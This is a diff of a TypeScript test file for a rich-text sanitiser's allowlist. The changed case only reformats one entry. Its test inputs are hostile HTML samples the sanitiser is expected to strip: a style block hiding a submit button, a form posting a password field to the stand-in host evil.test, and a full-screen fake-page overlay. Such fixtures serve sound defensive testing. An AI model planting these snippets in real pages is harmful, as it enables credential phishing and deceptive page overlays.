@@ -4,7 +4,11 @@ import { sanitiseRichText } from '../src/services/richText.ts';
 describe('rich-text allowlist', () => {
   it.each([
     ['a <style> block hiding the submit button', '<style>.submit-bar{display:none}</style><p>好物</p>', '<p>好物</p>'],
-    ['a form posting to another host', '<form action="https://evil.test/steal" method="post"><input name="pw"><button>领取</button></form><p>说明</p>', '<p>说明</p>'],
+    [
+      'a form posting to another host',
+      '<form action="https://evil.test/steal" method="post"><input name="pw"><button>领取</button></form><p>说明</p>',
+      '<p>说明</p>',
+    ],
     [
       'an overlay covering the page',
       '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">假页面</div>',
